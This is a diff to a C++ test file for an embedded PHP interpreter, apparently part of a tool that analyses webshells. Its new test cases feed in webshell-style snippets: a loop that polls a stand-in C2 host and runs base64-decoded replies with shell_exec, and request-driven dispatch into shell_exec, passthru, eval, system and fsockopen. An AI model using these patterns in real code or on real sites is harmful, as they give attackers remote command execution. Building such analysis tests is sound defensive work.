@@ -2,6 +2,7 @@
 // The embedded interpreter, run for real: binding (engine, contexts, output,
 // headers, values) and the deobfuscation changes, one PHP snippet per case.
 #include <gtest/gtest.h>
+#include <sys/stat.h>
 #include <unistd.h>
 
 #include <cstdio>
@@ -283,6 +284,59 @@ const std::vector<Case>& Cases() {
        "var_dump(unlink('/nonexistent'), mkdir('/nonexistent/x'), popen('ls', 'r'), ftok('/', 'a'), sleep(100), "
        "ini_set('display_errors', '0'));",
        {"bool(true)", "bool(true)", "bool(false)", "int(-1)", "int(0)", "bool(false)"},
+       {},
+       {}},
+      {"the sleeps return at once and a polling loop prints its sinks",
+       "$t0 = microtime(true); var_dump(usleep(30000000), time_nanosleep(30, 0), sleep(30));"
+       " for ($i = 0; $i < 3; $i++) { $t = @file_get_contents('http://c2.example.invalid/t');"
+       " shell_exec(base64_decode($t)); usleep(30000000); sleep(30); }"
+       " echo microtime(true) - $t0 < 2 ? \"fast\\n\" : \"slow\\n\";",
+       {"NULL", "bool(true)", "int(0)", "file_get_contents(\"http://c2.example.invalid/t\");", "fast"},
+       {"shell_exec($_REQ\""},
+       {"slow"}},
+      {"a call through the script's own table under a request key runs the entry that reaches a sink",
+       "function do_list($d) { return scandir($d); } function do_run($c) { return passthru($c); }"
+       " $act = ['ls' => fn() => scandir('.'), 'save' => fn() => file_put_contents('x.txt', $_POST['b']),"
+       " 'cmd' => fn() => shell_exec($_REQUEST['c'] . ' 2>&1'), 'php' => function () { eval($_POST['code']); }];"
+       " $act[$_REQUEST['a']]();"
+       " $w = ['save' => fn() => file_put_contents('y.txt', $_POST['b'])]; $w[$_GET['w']]();"
+       " $byName = ['list' => 'do_list', 'run' => 'do_run']; $byName[$_GET['op']]($_GET['arg']);"
+       " $plain = ['a' => fn() => 1]; echo \"end\\n\"; $plain[$_GET['p']]();",
+       {"shell_exec($_REQ\"$_REQUEST[\\\"c\\\"] 2>&1\");",
+        "file_put_contents(\"y.txt\", $_REQ\"$_POST[\\\"b\\\"]\");",
+        "passthru($_REQ\"$_GET[\\\"arg\\\"]\");", "end"},
+       {},
+       {"eval(", "file_put_contents(\"x.txt\""}},
+      {"a method named by request input runs the class's method that reaches a sink",
+       "final class Runner { public function ls($d) { return scandir($d); }"
+       " public function go($c) { return shell_exec($c); } private function hid($c) { passthru($c); } }"
+       " $r = [new Runner(), $_GET['m']]($_GET['a']);"
+       " call_user_func([new Runner(), $_POST['m']], $_POST['c']);"
+       " $o = new Runner(); $m = $_COOKIE['m']; $o->$m($_COOKIE['c']);"
+       " class Plain { public function hi() { return 'hi'; } } $p = [new Plain(), 'hi']; echo $p(), \"\\n\";"
+       " echo \"end\\n\";",
+       {"shell_exec($_REQ\"$_GET[\\\"a\\\"]\");", "shell_exec($_REQ\"$_POST[\\\"c\\\"]\");",
+        "shell_exec($_REQ\"$_COOKIE[\\\"c\\\"]\");", "hi", "end"},
+       {},
+       {"passthru(", "undefined method"}},
+      {"array_column of request arrays gives the column's placeholders",
+       "$in = array_column([$_POST, $_GET], 'q'); array_map('shell_exec', $in);"
+       " $rows = [['q' => 'kept'], ['x' => 1]]; var_dump(array_column($rows, 'q'));",
+       {"shell_exec($_REQ\"$_POST[\\\"q\\\"]\");", "shell_exec($_REQ\"$_GET[\\\"q\\\"]\");",
+        "  string(4) \"kept\""},
+       {"array(1) {"},
+       {}},
+      {"an int cast of request input that is not a number gives 1, numeric text casts as usual",
+       "$p = (int)($_SERVER['HTTP_X_PORT'] ?? 0); if (!$p) { exit; }"
+       " var_dump($p, (int)'12', (int)'7abc', (int)$_POST['n'] + 1); fsockopen($_SERVER['HTTP_X_HOST'], $p);",
+       {"int(1)", "int(12)", "int(7)", "int(2)", "fsockopen($_REQ\"$_SERVER[\\\"HTTP_X_HOST\\\"]\", 1);"},
+       {},
+       {}},
+      {"a request element taken as a list: is_array holds and each item is its placeholder",
+       "if (isset($_POST['job']) && is_array($_POST['job'])) { [$f, $a] = $_POST['job']; $f($a); }"
+       " ['cmd' => $c] = $_GET['opt']; system($c); var_dump(is_array('text'), is_array([1]));",
+       {"$_POST[\"job\"][0]($_REQ\"$_POST[\\\"job\\\"][1]\");",
+        "system($_REQ\"$_GET[\\\"opt\\\"][\\\"cmd\\\"]\");", "bool(false)", "bool(true)"},
        {},
        {}},
       {"strrev keeps placeholders and reverses other text",
@@ -682,10 +736,17 @@ const std::vector<Case>& Cases() {
       {"include of a request-chosen, remote or missing path",
        "include $_GET['page']; include_once 'http://example.invalid/x.txt'; require_once('no/such/file.php');"
        " echo \"after\\n\";",
+       // each is shown, then reads as an empty file: the script goes on
        {"include($_REQ\"$_GET[\\\"page\\\"]\");", "include_once(\"http://example.invalid/x.txt\");",
-        "require_once(\"no/such/file.php\");"},
+        "require_once(\"no/such/file.php\");", "after"},
        {},
-       {"after"}},
+       {"Failed opening", "Fatal error"}},
+      {"a missing loader is required, then the script runs on to its sinks",
+       "require_once __DIR__ . '/wp-load.php'; require 'config.php'; $r = include 'gone.php';"
+       " var_dump($r); system('whoami');",
+       {"require(\"config.php\");", "include(\"gone.php\");", "int(1)", "system(\"whoami\");"},
+       {"/wp-load.php\");\n"},
+       {"Fatal error"}},
       {"file-write sinks",
        "$d = $_POST['d']; file_put_contents('a.php', $d); $f = fopen('/nonexistent/b.php', 'w'); fwrite($f, '<?php');"
        " fputs($f, $d); copy($_FILES['u']['tmp_name'], 'c.php'); rename('x', 'y'); chmod('a.php', 0755);"
@@ -1009,6 +1070,19 @@ TEST(PhpEngine, ContextWithoutOutputRunsFully) {
   ASSERT_TRUE(v.ok()) << v.err.Text();
   EXPECT_EQ(v.value->Kind(), ValueKind::Long);
   EXPECT_EQ(v.value->Long(), 2);
+}
+
+// A script that waits in a blocking call uses no CPU time: the wall-clock
+// stop ends it like the CPU limit does, and what it printed before is kept.
+TEST(PhpEngine, BlockedScriptStopsAndKeepsItsOutput) {
+  TempDir dir;
+  std::string fifo = dir.path + "/fifo";
+  ASSERT_EQ(mkfifo(fifo.c_str(), 0600), 0);
+  std::string out = RunSource("<?php echo \"before\\n\"; system($_GET['c']); $f = fopen('" + fifo +
+                              "', 'r'); for (;;) { $x = 1; }");
+  EXPECT_NE(out.find("before\n"), std::string::npos) << out;
+  EXPECT_NE(out.find("system($_REQ\"$_GET[\\\"c\\\"]\");"), std::string::npos) << out;
+  EXPECT_NE(out.find("Maximum execution time"), std::string::npos) << out;
 }
 
 TEST(PhpEngine, ExitKeepsEarlierOutputAndSucceeds) {
